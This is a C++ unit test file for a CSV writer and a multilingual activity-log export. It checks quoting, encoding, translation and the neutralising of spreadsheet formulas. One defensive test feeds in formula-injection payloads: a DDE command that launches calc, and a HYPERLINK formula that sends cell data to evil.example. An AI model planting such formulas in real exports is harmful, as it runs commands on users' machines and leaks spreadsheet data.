// The CSV field writer and the activity export.

#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "core/records_json.h"
#include "service/csv.h"
#include "service/export.h"
#include "tests/support/test_support.h"

namespace brantel {
namespace {

using testing::TempDir;
using testing::writeFile;

// The UTF-8 byte order mark, which starts every export in ExportTest, even one that holds only the
// title row.
const std::string kBom = "\xEF\xBB\xBF";

// These cases show when a field is quoted. It is wrapped in double quotes when it holds a comma, a
// quote, CR or LF, or when it begins with a space-like character (space, tab, U+00A0, U+3000,
// U+2003). Blanks inside or at the end, and a leading U+200B, leave it bare. Inside quotes each
// quote is doubled, so a lone quote becomes four quotes. An empty field writes nothing.
TEST(CsvFieldTest, QuotesOnlyWhatASpreadsheetWouldMisread) {
  struct Case {
    std::string field;
    std::string written;
  } cases[] = {
      {"", ""},
      {"plain", "plain"},
      {"trailing ", "trailing "},
      {"inner space", "inner space"},
      {"Übertragung", "Übertragung"},
      {"a,b", "\"a,b\""},
      {"say \"hi\"", "\"say \"\"hi\"\"\""},
      {"\"", "\"\"\"\""},
      {"two\r\nlines", "\"two\r\nlines\""},
      {"line\nfeed", "\"line\nfeed\""},
      {"cr\ronly", "\"cr\ronly\""},
      {" leading", "\" leading\""},
      {"\tleading", "\"\tleading\""},
      {"\xC2\xA0no-break", "\"\xC2\xA0no-break\""},                // U+00A0
      {"\xE3\x80\x80ideographic", "\"\xE3\x80\x80ideographic\""},  // U+3000
      {"\xE2\x80\x83"
       "em",
       "\"\xE2\x80\x83"
       "em\""},                                              // U+2003
      {"\xE2\x80\x8Bzero-width", "\xE2\x80\x8Bzero-width"},  // U+200B is no space
      {"\xC3",
       "\xEF\xBF\xBD"
       "C3"},  // a torn sequence, in the log's text form
  };
  for (const Case& c : cases) {
    std::string out;
    // A byte that is not valid UTF-8, such as the lone \xC3 above, comes out as a fixed three-byte
    // marker followed by its two hex digits, and the field stays unquoted.
    appendCsvField(out, c.field);
    EXPECT_EQ(out, c.written) << "field: " << c.field;
  }
}

// appendCsvText puts an apostrophe in front of text that starts with =, +, - or @, or with a tab
// or CR before =, so that a spreadsheet reads it as text. The prefixed field is then always
// quoted, even a lone "=". A blank before the = (" =1"), an apostrophe already in place, a
// full-width equals sign or an = further in gets no prefix, and the field follows appendCsvField
// alone.
TEST(CsvFieldTest, TextThatASpreadsheetWouldRunIsKeptAsText) {
  struct Case {
    std::string field;
    std::string written;
  } cases[] = {
      {"=HYPERLINK(\"http://x\",\"y\")", "\"'=HYPERLINK(\"\"http://x\"\",\"\"y\"\")\""},
      {"+1+1", "\"'+1+1\""},
      {"-2+3", "\"'-2+3\""},
      {"@SUM(A1:A2)", "\"'@SUM(A1:A2)\""},
      {"\t=1", "\"'\t=1\""},
      {"\r=1", "\"'\r=1\""},
      {"=a,b", "\"'=a,b\""},
      {"=", "\"'=\""},
      // A name that is not UTF-8 keeps its text form there too.
      {"=\xFF",
       "\"'=\xEF\xBF\xBD"
       "FF\""},
      // Everything else byte for byte, as appendCsvField writes it.
      {"", ""},
      {"a=b", "a=b"},
      {"'=x", "'=x"},
      {" =1", "\" =1\""},
      {"\xEF\xBC\x9D"
       "1",
       "\xEF\xBC\x9D"
       "1"},  // U+FF1D, a full-width equals sign
      {"report.pdf", "report.pdf"},
  };
  for (const Case& c : cases) {
    std::string out;
    appendCsvText(out, c.field);
    EXPECT_EQ(out, c.written) << "field: " << c.field;
  }
}

// Empty fields give adjacent commas, and a trailing empty field gives a trailing comma. The record
// ends in a line feed with no carriage return.
TEST(CsvFieldTest, RecordSeparatesWithCommasAndEndsWithLineFeedAlone) {
  std::string out;
  std::vector<std::string_view> fields = {"a", "", "b,c", ""};
  appendCsvRecord(out, fields);
  EXPECT_EQ(out, "a,,\"b,c\",\n");
}

// Each test gets its own TempDir, so path() points at a fresh activity file that exists only once
// the test writes it.
class ExportTest : public ::testing::Test {
 protected:
  std::string path() { return dir.at("activity.jsonl"); }

  // Exports the log at path() in language lang and joins every chunk. The receiver always returns
  // true, so the whole export is delivered.
  std::string run(const std::string& lang) {
    std::string out;
    exportActivity(ActivityLog(Env::Default(), path()), lang, [&](std::string_view chunk) {
      out.append(chunk);
      return true;
    });
    return out;
  }

  // Every field is fixed except status, code and message, so the expected rows differ only in the
  // status and message columns.
  static Event event(std::string status, std::string code, std::string message) {
    Event e;
    e.JobID = "j1";
    e.Source = "/in/a.pdf";
    e.Time = "2026-03-01T12:00:00+01:00";
    e.Job = "Reports";
    e.Status = std::move(status);
    e.File = "a.pdf";
    e.Destination = "/out/a.pdf";
    e.Bytes = 1234;
    e.Attempt = 2;
    e.Duration = 56;
    e.Code = std::move(code);
    e.Message = std::move(message);
    return e;
  }

  TempDir dir;
};

// With no activity file the export is the mark plus the title row. The titles follow lang, but
// "Job" is the same in both languages.
TEST_F(ExportTest, WithoutActivityFileHoldsTheTitlesOnly) {
  EXPECT_EQ(
      run("en"),
      kBom + "Timestamp,Job,Status,Filename,Destination,Bytes,Attempt,Duration (ms),Message\n");
  EXPECT_EQ(run("tr"), kBom + "Zaman,Job,Durum,Dosya,Hedef,Bayt,Deneme,Süre (ms),Mesaj\n");
}

// For "de", sourceRecovered with no message gives only its standard text. jobSaved and
// transferFailed give the standard text, ": " and the stored message. trayUnavailable and an empty
// code keep the stored message. Status words are translated, and an unknown one such as NEU stays
// as stored.
TEST_F(ExportTest, GermanTranslatesStatusesAndStandardMessages) {
  std::string lines;
  for (const Event& e : {
           event("KURTARILDI", "sourceRecovered", ""),
           event("JOB", "jobSaved", "by page"),
           event("UYARI", "trayUnavailable", "tray icon unavailable"),
           event("NEU", "", "kept as stored"),
           event("HATA", "transferFailed", "disk full, retrying"),
           event("BAŞARILI", "copied", " leading blank"),
       }) {
    lines += encodeEvent(e) + "\n";
  }
  writeFile(path(), lines);

  const std::string fixed = ",Reports,";
  const std::string tail = ",a.pdf,/out/a.pdf,1234,2,56,";
  const std::string t = "2026-03-01T12:00:00+01:00";
  // The transferFailed row is quoted because its stored message holds a comma. The copied row is
  // not quoted: its leading blank now follows ": ", which produces the double space.
  EXPECT_EQ(run("de"),
            kBom + "Zeitstempel,Job,Status,Dateiname,Ziel,Bytes,Versuch,Dauer (ms),Meldung\n" +  //
                t + fixed + "Behoben" + tail + "Quellverbindung wiederhergestellt\n" +           //
                t + fixed + "Job" + tail + "Job gespeichert: by page\n" +                        //
                t + fixed + "Warnung" + tail + "tray icon unavailable\n" +                       //
                t + fixed + "NEU" + tail + "kept as stored\n" +                                  //
                t + fixed + "Fehler" + tail +
                "\"Übertragung fehlgeschlagen: disk full, retrying\"\n" +  //
                t + fixed + "Erfolgreich" + tail + "Übertragung abgeschlossen:  leading blank\n");
}

// This code has no standard text, so the message is written as stored, and its leading blank makes
// appendCsvField quote it.
TEST_F(ExportTest, MessageOfAnUnknownCodeIsQuotedWhenItBeginsWithABlank) {
  writeFile(path(), encodeEvent(event("UYARI", "browserUnavailable", " no launcher")) + "\n");
  std::string out = run("en");
  EXPECT_NE(out.find(",Warning,a.pdf,/out/a.pdf,1234,2,56,\" no launcher\"\n"), std::string::npos)
      << out;
}

// Every text column goes through the apostrophe rule, including the timestamp, the job and an
// unknown status. Bytes, Attempt and Duration are written bare, so -1 keeps its minus sign without
// a prefix.
TEST_F(ExportTest, NamesAndMessagesNeverReachASpreadsheetAsFormulas) {
  Event e = event("=STATUS()", "", "-1+1");
  e.Time = "@now";
  e.Job = "+cmd|' /C calc'!A0";
  e.File = "=HYPERLINK(\"http://evil.example/?\"&A1,\"open\")";
  e.Destination = "\t=1";
  e.Bytes = -1;  // a count stays a number
  writeFile(path(), encodeEvent(e) + "\n");
  std::string out = run("en");
  // Cutting at the first line feed skips the title row.
  EXPECT_EQ(out.substr(out.find('\n') + 1),
            "\"'@now\",\"'+cmd|' /C calc'!A0\",\"'=STATUS()\","
            "\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"open\"\")\",\"'\t=1\",-1,2,56,"
            "\"'-1+1\"\n");
}

// The file holds a leading empty line, another empty line, an unparsable line, a line ending in
// CRLF, half an encoded event, and a last event with no final line feed. Only the three whole
// events are exported, in file order.
TEST_F(ExportTest, BlankAndBrokenLinesAreLeftOut) {
  std::string good1 = encodeEvent(event("BAŞARILI", "copied", "one"));
  std::string good2 = encodeEvent(event("BAŞARILI", "copied", "two"));
  std::string good3 = encodeEvent(event("BAŞARILI", "copied", "three"));
  writeFile(path(), "\n" + good1 + "\n\n{\"time\": broken\n" + good2 + "\r\n" +
                        good3.substr(0, good3.size() / 2) + "\n" + good3);  // no final line feed
  std::string out = run("en");
  EXPECT_EQ(out.substr(out.find('\n') + 1),
            "2026-03-01T12:00:00+01:00,Reports,Successful,a.pdf,/out/a.pdf,1234,2,56,"
            "Transfer complete: one\n"
            "2026-03-01T12:00:00+01:00,Reports,Successful,a.pdf,/out/a.pdf,1234,2,56,"
            "Transfer complete: two\n"
            "2026-03-01T12:00:00+01:00,Reports,Successful,a.pdf,/out/a.pdf,1234,2,56,"
            "Transfer complete: three\n");
}

// The message alone is kMaxLine bytes, so its encoded line is longer than kMaxLine. The event
// before it is exported; the long line and everything after it are not.
TEST_F(ExportTest, LineLongerThanFourMebibytesEndsTheHistory) {
  Event big = event("HATA", "transferFailed", std::string(ActivityLog::kMaxLine, 'x'));
  writeFile(path(), encodeEvent(event("HATA", "", "before")) + "\n" + encodeEvent(big) + "\n" +
                        encodeEvent(event("HATA", "", "after")) + "\n");
  std::string out = run("en");
  EXPECT_NE(out.find(",before\n"), std::string::npos);
  EXPECT_EQ(out.find("xxxx"), std::string::npos);
  EXPECT_EQ(out.find("after"), std::string::npos);
}

// 300 events plus the title row give 301 line feeds. There must be more than two pieces, and every
// piece but the last must hold at least kExportBuffer bytes.
TEST_F(ExportTest, WritesInBufferSizedPiecesAndStopsWhenTheReceiverGoesAway) {
  std::string lines;
  for (int i = 0; i < 300; i++) lines += encodeEvent(event("BAŞARILI", "copied", "")) + "\n";
  writeFile(path(), lines);

  std::vector<size_t> pieces;
  std::string whole;
  exportActivity(ActivityLog(Env::Default(), path()), "en", [&](std::string_view chunk) {
    pieces.push_back(chunk.size());
    whole.append(chunk);
    return true;
  });
  ASSERT_GT(pieces.size(), 2u);
  for (size_t i = 0; i + 1 < pieces.size(); i++) EXPECT_GE(pieces[i], kExportBuffer);
  EXPECT_EQ(std::count(whole.begin(), whole.end(), '\n'), 301);

  // A receiver that returns false on its first chunk is never called again.
  int calls = 0;
  exportActivity(ActivityLog(Env::Default(), path()), "en", [&](std::string_view) {
    calls++;
    return false;
  });
  EXPECT_EQ(calls, 1);
}

}  // namespace
}  // namespace brantel
